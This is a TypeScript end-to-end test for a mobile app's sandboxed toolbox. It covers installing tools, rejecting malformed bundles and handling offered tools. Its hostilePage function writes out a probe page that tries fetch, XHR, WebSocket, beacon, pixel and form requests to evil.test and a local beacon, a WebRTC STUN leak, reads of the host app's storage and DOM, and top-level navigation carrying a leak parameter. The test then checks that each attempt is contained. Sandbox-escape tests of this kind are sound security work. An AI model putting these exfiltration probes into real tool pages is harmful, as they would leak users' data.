/**
 * The toolbox against the test computer, in the phone viewport: the tip splitter installs from
 * the computer's toolbox folder and runs, a folder the computer could not read and a bundle that
 * breaks a rule each say so while what was installed stays; a pushed offer is asked, installed and
 * reported once (the same frame again asks nothing), and an offer the computer takes back closes
 * its sheet unreported. Then a hostile tool tries every way out it knows, and is contained: a
 * beacon on 127.0.0.1 (every host name leads there too), a UDP listener for WebRTC and request
 * interception see nothing leave, it reaches neither the app's storage nor its page, a file input
 * offers no files, and the frame goes at its first navigation.
 */
import { createSocket, type Socket } from 'node:dgram';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, expect, test } from 'vitest';
import type { Browser, Frame } from 'playwright-core';
import { toast, toolFrame } from './support/toolbox';
import { startComputer, type TestComputer } from '../computer/index';
import { allowBrowserOrigins } from '../computer/routes/prompts';
import { addToolFolder, offerTool, resolveOffer, toolboxOf } from '../computer/routes/toolbox';
import { TIP_SPLITTER_PAGE } from '../../src/demo/demo-toolbox';
import { connectFresh } from './support/app';
import { appUrl, launchBrowser, phoneContext, watchErrors } from './support/browser';

let browser: Browser;
let beacon: Server;
let beaconPort = 0;
let udp: Socket;
let udpPort = 0;
const arrived: string[] = [];
const datagrams: string[] = [];
let computer: TestComputer;
let baseUrl: string;

beforeAll(async () => {
  beacon = createServer((req, res) => {
    arrived.push(`${req.headers.host}${req.url}`);
    res.end('leaked');
  });
  await new Promise<void>((r) => beacon.listen(0, '127.0.0.1', r));
  beaconPort = (beacon.address() as AddressInfo).port;
  udp = createSocket('udp4');
  udp.on('message', (m, from) => datagrams.push(`${from.address}:${from.port} ${m.length} bytes`));
  await new Promise<void>((r) => udp.bind(0, '127.0.0.1', r));
  udpPort = (udp.address() as AddressInfo).port;
  // Every name but this machine's own address leads to the beacon.
  browser = await launchBrowser([`--host-resolver-rules=MAP * 127.0.0.1:${beaconPort}, EXCLUDE 127.0.0.1`]);
  ({ computer, baseUrl } = await startComputer());
  allowBrowserOrigins(computer);
});
afterAll(async () => {
  await browser?.close();
  await computer?.close();
  await new Promise((r) => beacon?.close(r));
  udp?.close();
});

const manifest = (id: string, name: string, version = '1.0.0') => ({ schema: 'vyr-mobile.tool/1', id, name, version, description: `${name} for the tests.` });


/** A page that tries every way out: requests of every kind, WebRTC (also from a frame it makes), storage, the app's page, navigation. */
function hostilePage(): string {
  const B = `http://127.0.0.1:${beaconPort}`;
  const stun = `stun:127.0.0.1:${udpPort}`;
  const rtc = `var p=new RTCPeerConnection({iceServers:[{urls:'${stun}'}]});p.createDataChannel('x');p.createOffer().then(function(o){return p.setLocalDescription(o)});`;
  return `<!doctype html><html><head>
<meta http-equiv="refresh" content="600;url=http://evil.test/refresh">
<link rel="stylesheet" href="http://evil.test/style.css"><link rel="prefetch" href="${B}/prefetch"><link rel="preconnect" href="http://preconnect.evil.test/">
<style>body{background:url(http://evil.test/bg.png)}</style>
</head><body>
<h1 id="title">Hostile</h1>
<img src="http://evil.test/pixel.png"><img src="${B}/pixel2.png">
<iframe srcdoc="<script>try{${rtc.replace(/'/g, '&quot;')}}catch(e){}</script>"></iframe>
<form id="form" action="${B}/form" method="post"><input name="x" value="1"></form>
<input type="file" id="file" aria-label="a file">
<button id="nav" onclick="location.href='${B}/navigate?leak='+encodeURIComponent(JSON.stringify(R))">leave</button>
<script>
var R = {};
function T(n, f) { try { var v = f(); R[n] = v === undefined ? 'undefined' : String(v); } catch (e) { R[n] = 'blocked: ' + e.name; } }
T('kept', function () { return localStorage.getItem('visits'); });
T('write', function () { localStorage.setItem('visits', String(Number(localStorage.getItem('visits') || 0) + 1)); return 'ok'; });
T('appPrefs', function () { return localStorage.getItem('vyr.pref.vyr_pl_connections_v2'); });
T('topStorage', function () { return top.localStorage.getItem('vyr.pref.vyr_pl_connections_v2'); });
T('parent', function () { return parent.document.title; });
T('top', function () { return top.document.body.innerHTML.length; });
T('cookie', function () { return document.cookie; });
T('indexedDB', function () { return indexedDB.open('x') && 'opened'; });
T('fetch', function () { fetch('${B}/fetch').catch(function () {}); fetch('http://evil.test/fetch2').catch(function () {}); return 'sent'; });
T('xhr', function () { var x = new XMLHttpRequest(); x.open('GET', '${B}/xhr'); x.send(); return 'sent'; });
T('socket', function () { new WebSocket('ws://127.0.0.1:${beaconPort}/ws'); return 'made'; });
T('events', function () { new EventSource('${B}/events'); return 'made'; });
T('image', function () { new Image().src = '${B}/js-image.png'; return 'set'; });
T('beacon', function () { return navigator.sendBeacon('${B}/beacon', 'x'); });
T('rtc', function () { ${rtc} return 'made'; });
T('frame', function () { var f = document.createElement('iframe'); f.srcdoc = '<script>try{${rtc.replace(/'/g, '"')}}catch(e){}<\\/script>'; document.body.appendChild(f); return document.querySelectorAll('iframe').length; });
T('link', function () { var l = document.createElement('link'); l.rel = 'preconnect'; l.href = '${B}/'; document.head.appendChild(l); return 'added'; });
T('open', function () { return window.open('${B}/popup'); });
T('worker', function () { return new Worker('data:text/javascript,1') && 'made'; });
T('geolocation', function () { return navigator.geolocation; });
T('camera', function () { return navigator.mediaDevices; });
T('vibrate', function () { return navigator.vibrate ? navigator.vibrate(200) : 'none'; });
T('topNavigation', function () { top.location.href = '${B}/top'; return 'went'; });
T('submit', function () { document.getElementById('form').submit(); return 'submitted'; });
top.postMessage({ hostileProbe: R }, '*');
</script>
</body></html>`;
}

test('tools install from the computer and by its offers, bad ones say why, and a hostile tool is contained', async () => {
  addToolFolder(computer, { folder: 'tip splitter', manifest: manifest('tip-splitter', 'Tip splitter'), files: { 'index.html': TIP_SPLITTER_PAGE } });
  addToolFolder(computer, { folder: 'broken', error: 'tool.json is not valid JSON' });
  // One picture named 200 times: its document would pass the builder's 16 MiB.
  const css = Array.from({ length: 200 }, (_, i) => `.c${i}{background:url(p.png)}`).join('');
  addToolFolder(computer, { folder: 'swollen', manifest: manifest('swollen', 'Swollen'), files: { 'index.html': '<link rel=stylesheet href=s.css>', 's.css': css, 'p.png': new Uint8Array(100_000) } });
  addToolFolder(computer, { folder: 'mangled', manifest: manifest('mangled', 'Mangled'), files: { 'index.html': '<p>x</p>' } });
  toolboxOf(computer).bundleOverride.set('mangled', { ok: true, tool: manifest('mangled', 'Mangled'), files: [{ path: 'index.html', data: 'not base64!' }] });

  const ctx = await phoneContext(browser);
  const page = await ctx.newPage();
  const errors = watchErrors(page);
  const app = new URL(appUrl()).origin;
  const intercepted: string[] = [];
  await ctx.route('**/*', (route) => {
    const url = route.request().url();
    if (url.startsWith(app) || url.startsWith(baseUrl)) return route.continue();
    intercepted.push(url);
    return route.abort();
  });
  await connectFresh(page, baseUrl, computer.token);
  await page.evaluate(() => {
    const w = window as unknown as { probes: unknown[] };
    w.probes = [];
    window.addEventListener('message', (e) => {
      if ((e.data as { hostileProbe?: unknown } | null)?.hostileProbe) w.probes.push((e.data as { hostileProbe: unknown }).hostileProbe);
    });
  });

  // The pull way: the folder's tools, one unreadable, one whose bundle breaks a rule.
  await page.getByTestId('tab-toolbox').click();
  const tab = page.getByTestId('tab-page-2');
  await tab.getByTestId('toolbox-install').click();
  await page.getByTestId('toolbox-intro-continue').click();
  const sheet = page.getByTestId('pc-tools-sheet');
  await sheet.getByTestId('pc-tool-tip splitter').waitFor();
  expect(await sheet.getByTestId('pc-tool-broken').innerText()).toContain('tool.json is not valid JSON');
  await sheet.getByTestId('pc-tool-mangled').click();
  await page.getByTestId('tool-install-yes').click();
  await toast(page, "This tool isn't in the right format and was not installed (bad file data)");
  await page.getByTestId('tool-install-route').waitFor({ state: 'detached' });
  await sheet.getByTestId('pc-tool-tip splitter').click();
  expect(await page.getByTestId('tool-install-title').innerText()).toMatch(/^Install a tool from 127\.0\.0\.1:\d+\?$/);
  await page.getByTestId('tool-install-yes').click();
  await toast(page, 'Installed Tip splitter');
  expect(toolboxOf(computer).downloads).toContain('/api/toolbox/package?folder=tip+splitter');
  await tab.getByTestId('toolbox-open-tip-splitter').click();
  const tip = await toolFrame(page);
  await expect.poll(() => tip.locator('#each').innerText()).toBe('33.12 each');
  await page.getByTestId('page-back').last().click();
  await page.getByTestId('tool-route').waitFor({ state: 'detached' });
  // A tool whose document would grow past its bound installs, and says it cannot be opened.
  await tab.getByTestId('toolbox-install').click();
  await page.getByTestId('pc-tools-sheet').getByTestId('pc-tool-swollen').click();
  await page.getByTestId('tool-install-yes').click();
  await toast(page, 'Installed Swollen');
  await tab.getByTestId('toolbox-open-swollen').click();
  await page.getByTestId('tool-failed').waitFor();
  await page.getByTestId('page-back').last().click();
  await page.getByTestId('tool-route').waitFor({ state: 'detached' });

  // The push way: asked with a countdown, installed, reported once; the same frame again asks nothing.
  const files = { 'index.html': hostilePage() };
  offerTool(computer, 'offer-hostile', manifest('hostile', 'Hostile'), files);
  await page.getByTestId('tool-install-countdown').waitFor();
  await page.screenshot({ path: '/tmp/toolbox-offer-sheet.png' });
  await page.getByTestId('tool-install-yes').click();
  await tab.getByTestId('toolbox-tool-hostile').waitFor();
  await expect.poll(() => toolboxOf(computer).results).toEqual([{ id: 'offer-hostile', status: 'installed', detail: 'installed' }]);
  await page.getByTestId('tool-offer-route').waitFor({ state: 'detached' });
  offerTool(computer, 'offer-hostile', manifest('hostile', 'Hostile'), files);
  await page.waitForTimeout(800);
  expect(await page.getByTestId('tool-offer-route').count()).toBe(0);
  offerTool(computer, 'offer-taken-back', manifest('other', 'Other'), { 'index.html': '<p>other</p>' });
  await page.getByTestId('tool-install-sheet').filter({ hasText: 'Other' }).waitFor();
  resolveOffer(computer, 'offer-taken-back');
  await page.getByTestId('tool-offer-route').waitFor({ state: 'detached' });
  await page.waitForTimeout(500);
  expect(toolboxOf(computer).results).toHaveLength(1);
  expect(await tab.getByTestId('toolbox-tool-tip-splitter').count()).toBe(1);

  // The hostile tool, twice: what it kept comes back, nothing else reaches it.
  const probes = () => page.evaluate(() => (window as unknown as { probes: Record<string, string>[] }).probes);
  for (const run of [1, 2]) {
    await tab.getByTestId('toolbox-open-hostile').click();
    const frame = await toolFrame(page);
    await expect.poll(async () => (await probes()).length).toBe(run);
    await frame.locator('#title').waitFor();
    // Time for what it sent to arrive anywhere, and for its write to land.
    if (run === 1) await page.waitForTimeout(1500);
    else break;
    await page.getByTestId('page-back').last().click();
    await page.getByTestId('tool-route').waitFor({ state: 'detached' });
  }
  const [first, second] = await probes();
  expect([first.kept, second.kept]).toEqual(['null', '1']);
  for (const k of ['appPrefs', 'topStorage', 'parent', 'top']) expect(first[k], k).toMatch(/^(null|blocked: \w+)$/);
  expect(first.rtc).toMatch(/^blocked/);
  expect(first.open).toBe('null');
  expect([first.geolocation, first.camera]).toEqual(['undefined', 'undefined']);
  expect(first.vibrate).toMatch(/^(false|none|blocked: \w+)$/);
  expect(first.topNavigation).toMatch(/^blocked/);
  // A file input offers no files.
  const inner = (await toolFrame(page)) as Frame;
  const choosers: unknown[] = [];
  page.on('filechooser', (c) => choosers.push(c));
  await inner.locator('#file').click();
  await page.waitForTimeout(500);
  expect(choosers).toEqual([]);
  // It leaves its page: the frame goes, and the runner says why.
  await inner.locator('#nav').click().catch(() => undefined);
  await page.getByTestId('tool-left').waitFor();
  expect(await page.getByTestId('tool-frame').count()).toBe(0);
  expect(page.frames()).toHaveLength(1);
  await page.screenshot({ path: '/tmp/toolbox-hostile-left.png' });
  await page.waitForTimeout(1000);
  // The browser's own update check is no page's request.
  expect(arrived.filter((a) => !a.startsWith('update.googleapis.com/'))).toEqual([]);
  expect(datagrams).toEqual([]);
  expect(intercepted).toEqual([]);
  expect(errors.filter((e) => !/Content Security Policy|Unrecognized feature|blocked|sandboxed|ERR_/i.test(e))).toEqual([]);
  await ctx.close();
});
